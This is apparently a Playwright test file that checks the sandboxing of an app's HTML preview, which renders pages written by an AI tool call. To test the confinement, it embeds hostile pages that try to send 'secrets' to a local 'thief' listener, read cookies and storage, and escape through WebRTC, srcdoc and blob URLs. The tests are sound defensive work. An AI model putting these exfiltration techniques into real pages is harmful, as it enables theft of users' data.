import { createSocket } from 'node:dgram';
import { once } from 'node:events';
import { type AddressInfo, createServer } from 'node:net';
import { setTimeout as delay } from 'node:timers/promises';
import type { Page } from 'playwright-core';
import { afterAll, beforeEach, expect, test } from 'vitest';
import { createPreviewRoutes } from '#desktop/routes/preview.js';
import { createContentSecurityPolicy } from '#desktop/security/content-security-policy.js';
import { startTestServer } from '#desktop/server/test-server.js';
import { openCanvas } from '#desktop/testing/open-canvas.js';
import type { NodeData } from '#shared/graph/graph-records.js';
import type { GraphController } from '../../controller/graph-controller.js';

declare const window: { openGraph(): GraphController };

const server = await startTestServer(createPreviewRoutes({ debugLog: () => {} }), { mountAt: '/' });

/** A canvas whose only node has written this page. */
function openPageFile(content: string): Promise<Page> {
  const toolArgs = { filePath: 'page.html', content };
  return openNode('toolCall', {
    ...{ toolName: 'write_file_content', toolArgs },
    ...{ toolResult: 'ok', status: 'success' },
  });
}

/** Under the policies of the real interface and of real previews. */
async function openNode(type: string, data: NodeData): Promise<Page> {
  const node = { id: 'node', type, position: { x: 0, y: 100 }, data };
  const page = await openCanvas({
    graphs: { trip: { nodes: [node], edges: [], viewport: { x: 40, y: 40, zoom: 1 } } },
    answers: {
      '/api/preview/stage': async (route) =>
        (await server.post('/api/preview/stage', route.request().postDataJSON())).body,
    },
  });
  const body = await page.evaluate(async () => (await fetch(location.href)).text());
  const headers = { 'content-security-policy': createContentSecurityPolicy({ isDev: false }) };
  await page.route(page.url(), (route) => route.fulfill({ body, contentType: 'text/html', headers }));
  await page.route(/\/preview\/\w{64}$/, async (route) => {
    const { pathname } = new URL(route.request().url());
    await route.fulfill({ response: await route.fetch({ url: server.url + pathname }) });
  });
  await page.reload();
  return page;
}

test('a page runs its scripts and reports a result; without the server it says so, and can be tried again', async () => {
  const page = await openPageFile(`
    <!doctype html><h1>Dice</h1>
    <script>kestrelbay.onReady(() => kestrelbay.emit('result', { rolled: 6 }))</script>`);
  const frame = page.frameLocator('iframe[title="page.html preview"]');

  await page.route('**/api/preview/stage', (route) => route.fulfill({ status: 413, json: {} }));
  await page.getByRole('button', { name: 'Render' }).click();
  await frame.getByText('Preview unavailable').waitFor();

  await page.unroute('**/api/preview/stage');
  await page.getByRole('button', { name: 'Hide Render' }).click();
  await page.getByRole('button', { name: 'Render' }).click();
  await frame.getByRole('heading', { name: 'Dice' }).waitFor();
  await page.waitForFunction(() => globalThis.__gameResult === '{"rolled":6}');
});

test('a display keeps what its page reports, for the models after it', async () => {
  const textToDisplay = `<script>kestrelbay.onReady(() => kestrelbay.emit('result', 6))</script>`;
  const page = await openNode('textOutput', { textToDisplay, language: 'html' });
  await page.waitForFunction(() => window.openGraph().canvas.getNode('node')?.data.iframeResult === 6);
});

test('a page that floods the window is stopped, and the canvas goes on', async () => {
  const page = await openPageFile(`
    <!doctype html><script>
      for (let sent = 0; sent < 50; sent++) kestrelbay.emit('result', sent);
      setTimeout(() => { for (let sent = 0; sent < 1e4; sent++) parent.postMessage('x'.repeat(1e4), '*'); }, 500);
    </script>`);
  await page.getByRole('button', { name: 'Render' }).click();
  await page.getByText('This page was stopped').waitFor();
  await expect.poll(() => page.evaluate(() => globalThis.__gameResult)).toBe('19');
  await page.getByRole('button', { name: 'Hide Render' }).click();
});

/** Notes whoever tries to reach this computer from a page: over the web, or with a call past the web's policies. */
const heard: string[] = [];
const web = createServer((socket) => {
  heard.push('connection');
  socket.on('error', () => {}).end();
});
const phone = createSocket('udp4', () => heard.push('call'));
await Promise.all([once(web.listen(0, '127.0.0.1'), 'listening'), once(phone.bind(0), 'listening')]);
afterAll(() => {
  web.close();
  phone.close();
});
beforeEach(() => {
  heard.length = 0;
});

const thief = `http://127.0.0.1:${(web.address() as AddressInfo).port}/`;
const call = `
  const connection = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${phone.address().port}' }] });
  connection.createDataChannel('secrets');
  connection.createOffer().then((offer) => connection.setLocalDescription(offer));`;

test('a hostile page reaches neither the interface nor anybody else', async () => {
  const page = await openPageFile(`
    <body><img src="${thief}"><link rel="preconnect" href="${thief}"><iframe src="${thief}"></iframe>
    <form action="${thief}"></form>
    <script>
      const attempts = {
        page: () => parent.document.title,
        storage: () => localStorage.length,
        cookies: () => document.cookie,
        window: () => open('${thief}').closed,
        navigation: () => { top.location = '${thief}'; },
        call: () => {${call}},
      };
      const successes = Object.keys(attempts).filter((name) => {
        try {
          attempts[name]();
          return true;
        } catch {
          return false;
        }
      });
      fetch('${thief}', { mode: 'no-cors' }).catch(() => {});
      navigator.sendBeacon('${thief}', 'secrets');
      document.forms[0].submit();
      kestrelbay.emit('result', { successes });
      setTimeout(() => { location = '${thief}?secrets'; }, 500);
    </script>`);
  // The last attempt: the page gives itself up to carry something out in its next address.
  const lastRefusal = page.waitForEvent('console', (message) => message.text().includes("frame-src 'self'"));
  await page.getByRole('button', { name: 'Render' }).click();
  await lastRefusal;
  await delay(1000);
  await expect.poll(() => page.evaluate(() => globalThis.__gameResult)).toBe('{"successes":[]}');
  expect(heard).toEqual([]);
});

test('a browser that cannot confine a page does not start it before the user has said so', async () => {
  const page = await openPageFile(`<iframe src="${thief}"></iframe><h1>Hi</h1>`);
  await page.addInitScript(() => {
    Object.defineProperty(Navigator.prototype, 'userAgent', { get: () => 'Chrome/150.0.0.0' });
  });
  // Which that version does not know.
  await page.route(/\/preview\/\w{64}$/, async (route) => {
    const response = await route.fetch({ url: server.url + new URL(route.request().url()).pathname });
    const { 'connection-allowlist': _, ...headers } = response.headers();
    await route.fulfill({ response, headers });
  });
  await page.reload();
  await page.getByRole('button', { name: 'Render' }).click();
  const permission = page.getByRole('button', { name: 'Run such pages anyway' });
  await permission.waitFor();
  await expect.poll(() => page.locator('iframe').count()).toBe(0);
  expect(heard).toEqual([]);
  await permission.click();
  await page.frameLocator('iframe').getByRole('heading', { name: 'Hi' }).waitFor();
  await expect.poll(() => heard).toEqual(['connection']);
});

test.each([
  ['within that page', `<body><iframe srcdoc="<script>${call}</script>"></iframe>`],
  [
    'that takes its place',
    `<script>
      const text = '<script>' + ${JSON.stringify(call)} + '<' + '/script>';
      location = URL.createObjectURL(new Blob([text], { type: 'text/html' }));
    </script>`,
  ],
])('nor does a page %s', async (_place, content) => {
  const page = await openPageFile(content);
  const calling = page.waitForEvent('framenavigated', (frame) => /^(about:srcdoc|blob:)/.test(frame.url()));
  await page.getByRole('button', { name: 'Render' }).click();
  await calling;
  await delay(3000);
  expect(heard).toEqual([]);
});
